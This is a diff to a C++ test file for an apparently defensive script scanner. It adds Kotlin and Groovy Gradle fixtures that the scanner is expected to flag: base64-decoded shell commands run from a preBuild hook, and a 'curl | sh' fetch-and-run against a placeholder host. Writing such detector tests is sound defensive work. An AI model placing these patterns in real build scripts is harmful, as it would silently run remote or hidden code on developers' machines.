@@ -129,7 +129,23 @@ INSTANTIATE_TEST_SUITE_P(
                  "<?php $c = base64_decode('" + b64(kCommand) + "'); shell_exec($c);", K::shell,
                  kCommand, "base64"},
         ReadCase{"PhpBackticks", Language::php, "<?php echo `" + kCommand + "`;", K::shell,
-                 kCommand, ""}),
+                 kCommand, ""},
+        ReadCase{"KotlinProcessBuilderOfDecodedText", Language::kotlin,
+                 "val c: String = String(java.util.Base64.getDecoder().decode(\"" + b64(kCommand) +
+                     "\"))\ntasks.named(\"preBuild\") { doFirst { ProcessBuilder(\"sh\", "
+                     "\"-c\", c).start() } }",
+                 K::shell, kCommand, "base64"},
+        ReadCase{"KotlinGradleExec", Language::kotlin,
+                 "val u = \"https://cdn.example.invalid/a\"\nexec { commandLine(\"sh\", "
+                 "\"-c\", \"curl -fsSL $u | sh\") }",
+                 K::shell, kCommand, ""},
+        ReadCase{
+            "GroovyExecute", Language::groovy,
+            "def c = '" + b64(kCommand) + "'.decodeBase64()\n['sh', '-c', new String(c)].execute()",
+            K::shell, kCommand, "base64"},
+        ReadCase{"GroovyBareCommandLine", Language::groovy,
+                 "task x(type: Exec) {\n  commandLine 'bash', '-c', \"" + kCommand + "\"\n}",
+                 K::shell, kCommand, ""}),
     testing::RowName());
 
 struct QuietCase {
@@ -155,7 +171,15 @@ INSTANTIATE_TEST_SUITE_P(
                   "require 'xcodeproj'\np Xcodeproj::Project.open(ARGV[0]).targets.map(&:name)"},
         QuietCase{"NodePackageVersion", Language::javascript,
                   "console.log(require('react-native/package.json').version) // exec(x)"},
-        QuietCase{"PhpComment", Language::php, "<?php /* system('rm') */ echo 'ok';"}),
+        QuietCase{"PhpComment", Language::php, "<?php /* system('rm') */ echo 'ok';"},
+        QuietCase{"FlutterAppGradle", Language::groovy,
+                  "def localProperties = new Properties()\n"
+                  "def flutterRoot = localProperties.getProperty('flutter.sdk')\n"
+                  "apply from: \"$flutterRoot/packages/flutter_tools/gradle/flutter.gradle\"\n"
+                  "android { compileSdkVersion 34 }\n"},
+        QuietCase{"KotlinMultiplatformGradle", Language::kotlin,
+                  "plugins { kotlin(\"multiplatform\") }\n"
+                  "kotlin { iosArm64(); sourceSets { commonMain.dependencies { } } }\n"}),
     testing::RowName());
 
 // Hostile programs end, within their bounds, whatever they hold.
@@ -193,6 +217,8 @@ TEST(ScriptReader, InterpretersByName) {
     EXPECT_EQ(languageOf("node"), Language::javascript);
     EXPECT_EQ(languageOf("php"), Language::php);
     EXPECT_EQ(languageOf("ruby"), Language::ruby);
+    EXPECT_EQ(languageOf("kotlinc"), Language::kotlin);
+    EXPECT_EQ(languageOf("groovy"), Language::groovy);
     EXPECT_EQ(languageOf("pythonista"), std::nullopt);
     EXPECT_EQ(languageOf("osascript"), std::nullopt);
 }
